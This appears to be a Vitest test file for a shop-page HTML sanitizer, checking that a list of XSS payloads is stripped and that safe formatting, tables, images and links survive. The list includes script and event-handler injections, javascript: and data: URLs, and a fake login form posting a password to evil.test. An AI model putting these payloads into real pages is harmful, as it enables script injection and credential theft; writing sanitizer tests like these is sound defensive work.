// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { sanitizeShopHtml } from "./shopHtml";

/** Classic ways to run script, leave the page or take it over through HTML; none may survive. */
const HOSTILE: string[] = [
  `<script>alert(1)</script>`,
  `<img src=x onerror=alert(1)>`,
  `<img src="javascript:alert(1)">`,
  `<svg onload=alert(1)><circle r=5></svg>`,
  `<svg><script>alert(1)</script></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
  `<body onload=alert(1)>`,
  `<iframe src="https://evil.test"></iframe>`,
  `<iframe srcdoc="<script>alert(1)</script>"></iframe>`,
  `<object data="https://evil.test/x.swf"></object>`,
  `<embed src="https://evil.test/x.swf">`,
  `<a href="javascript:alert(1)">tap</a>`,
  `<a href="JaVaScRiPt:alert(1)">tap</a>`,
  `<a href="&#106;avascript:alert(1)">tap</a>`,
  `<a href=" javascript:alert(1)">tap</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>`,
  `<a href="vbscript:msgbox(1)">tap</a>`,
  `<a href="sarnoqapp://logout">tap</a>`,
  `<form action="https://evil.test/steal" method="post"><input name="password"><button>登录</button></form>`,
  `<input type="password" autofocus onfocus=alert(1)>`,
  `<button formaction="https://evil.test">go</button>`,
  `<textarea>x</textarea><select><option>1</option></select>`,
  `<style>body{display:none}</style>`,
  `<link rel="stylesheet" href="https://evil.test/take-over.css">`,
  `<meta http-equiv="refresh" content="0;url=https://evil.test">`,
  `<base href="https://evil.test/">`,
  `<div onclick="alert(1)" onmouseover="alert(1)">x</div>`,
  `<details open ontoggle=alert(1)>`,
  `<video><source onerror=alert(1)></video>`,
  `<audio src=x onerror=alert(1)>`,
  `<marquee onstart=alert(1)>x</marquee>`,
  `<div id="app" class="app-splash">x</div>`,
  `<template><script>alert(1)</script></template>`,
  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
  `<a href="https://shop.test" onclick="alert(1)">ok</a>`,
];

/**
 * These run over the output as text, not over a parsed tree. Tag patterns stop after the name, so
 * attributes make no difference, and escaped text such as "&lt;script" does not match. The leading
 * \s ties on...=, id=, class= and action= to the start of an attribute name, so a longer name that
 * merely ends in "id" passes. None has the g flag, which would make a shared pattern remember its
 * position between cases.
 */
const FORBIDDEN_PARTS = [
  /<script/i, /<iframe/i, /<object/i, /<embed/i, /<form/i, /<input/i, /<button/i, /<textarea/i, /<select/i, /<style/i,
  /<link/i, /<meta/i, /<base/i, /<svg/i, /<math/i, /<video/i, /<audio/i, /<template/i, /<body/i, /<details/i,
  /\son[a-z]+=/i, /javascript:/i, /vbscript:/i, /data:text/i, /sarnoqapp:/i, /\sid=/i, /\sclass=/i, /\saction=/i,
];

describe("shop HTML", () => {
  // Each sample is held against the whole list, not just the pattern it resembles, because nested
  // markup can leave something different behind once its wrapper is gone. Only absence is asked
  // for, so leftover text such as "tap" may stay.
  it.each(HOSTILE)("keeps nothing that runs, posts, frames or restyles of %s", (html) => {
    const safe = sanitizeShopHtml(html);
    for (const part of FORBIDDEN_PARTS) expect(safe, `${part.source} in ${safe}`).not.toMatch(part);
  });

  it("keeps formatting, lists, tables, pictures and web links, and opens links apart from the app", () => {
    const html =
      `<h2>本店简介</h2><p style="color:#f00">新鲜<b>现做</b>，<em>满30减5</em></p>` +
      `<ul><li>牛肉面</li></ul><ol><li>一</li></ol>` +
      `<table><tr><th>菜品</th><td colspan="2">12元</td></tr></table>` +
      `<img src="https://img.test/a.png" alt="门面"><a href="https://shop.test/about">更多</a>`;
    const safe = sanitizeShopHtml(html);
    // Short fragments are compared instead of the whole string, since an HTML parser may add
    // elements of its own, such as a tbody between table and tr.
    for (const kept of ["<h2>", `<p style="color:#f00">`, "<b>现做</b>", "<em>", "<ul><li>", "<ol>", "<table>", "<th>", `colspan="2"`,
      `src="https://img.test/a.png"`, `alt="门面"`]) {
      expect(safe).toContain(kept);
    }
    // The link went in without target or rel, so both must have been added. The pattern also fixes
    // the order href, target, rel.
    expect(safe).toMatch(/<a href="https:\/\/shop\.test\/about" target="_blank" rel="noopener noreferrer">更多<\/a>/);
  });

  // Values that are not strings must give an empty result, not be converted: String() would turn
  // the list into "<b>x</b>" and 5 into "5", and would throw on the record, whose toString is not
  // callable.
  it.each<[string, unknown]>([["null", null], ["a number", 5], ["a record", { toString: "x" }], ["a list", ["<b>x</b>"]]])(
    "shows nothing for %s",
    (_name, value) => {
      expect(sanitizeShopHtml(value)).toBe("");
    },
  );
});
